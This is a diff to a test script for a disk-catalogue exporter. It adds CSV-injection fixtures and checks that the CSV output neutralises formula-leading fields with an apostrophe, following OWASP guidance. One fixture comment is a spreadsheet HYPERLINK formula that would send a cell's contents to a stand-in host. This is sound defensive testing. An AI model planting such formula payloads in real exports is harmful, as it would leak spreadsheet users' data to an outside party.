@@ -60,7 +60,17 @@ CATALOGUE = [
     ]),
     entry(b"EMPTY:", VOLUME, -1, 0),
     entry(b"WORK:", VOLUME, 30720, dos_date(1992, 3, 7), None, [
-        folder(b"WORK:", [entry(b"LETTER.DOC", size=1200, comment=b"")]),
+        folder(b"WORK:", [
+            entry(b"LETTER.DOC", size=1200, comment=b""),
+            # Comments and names from someone else's disk that a spreadsheet would run.
+            entry(b"A.TXT", comment=b'=HYPERLINK("http://example.invalid/?x="&A1,"Click")'),
+            entry(b"+PLUS.TXT", comment=b"@SUM(A1:A9)"),
+            entry(b"-MINUS.TXT", comment=b"\t=1+1"),
+            entry(b"@AT.TXT", comment=b"+1"),
+        ]),
+    ]),
+    entry(b"=CALC:", VOLUME, 0, dos_date(1992, 3, 7), b"-2+3", [
+        folder(b"=CALC:", [entry(b"=1+1.TXT", comment=b"a-b")]),
     ]),
 ]
 
@@ -198,7 +208,16 @@ def need(tool):
 
 # ---- each format against the tree ----
 
-def check_csv(output, tree):
+FORMULA_STARTS = "=+-@\t\r"
+
+
+def as_data(field):
+    """What a spreadsheet must be given so it reads the field as text: a ' before a field it
+    would take for a formula (the OWASP rule against CSV injection)."""
+    return "'" + field if field[:1] and field[0] in FORMULA_STARTS else field
+
+
+def check_csv(output, tree, raw):
     rows = list(csv.reader(io.StringIO(output.decode("utf-8"), newline="")))
     check_equal("the header", rows[0], "volume path name kind size date attributes comment".split())
     want = []
@@ -206,7 +225,12 @@ def check_csv(output, tree):
         for e in flat([volume]):
             want.append([volume["name"], e["path"], e["name"], e["kind"], size_text(e["size"]),
                          date_text(e["date"]), str(e["attributes"]), e["comment"]])
-    check_equal("the rows", rows[1:], want)
+    if raw:
+        check_equal("the raw rows", rows[1:], want)
+        return
+    check_equal("the rows", rows[1:], [[as_data(field) for field in row] for row in want])
+    live = [field for row in rows for field in row if field[:1] and field[0] in FORMULA_STARTS]
+    check_equal("the fields a spreadsheet would run", live, [])
 
 
 def check_json(output, tree, path):
@@ -319,7 +343,8 @@ def main():
         with open(path + "." + form, "wb") as out:
             out.write(output)
         if form == "csv":
-            check_csv(output, tree)
+            check_csv(output, tree, raw=False)
+            check_csv(run(catprint, "--export", "csv", "--raw", path), tree, raw=True)
         elif form == "json":
             check_json(output, tree, path)
         elif form == "html":
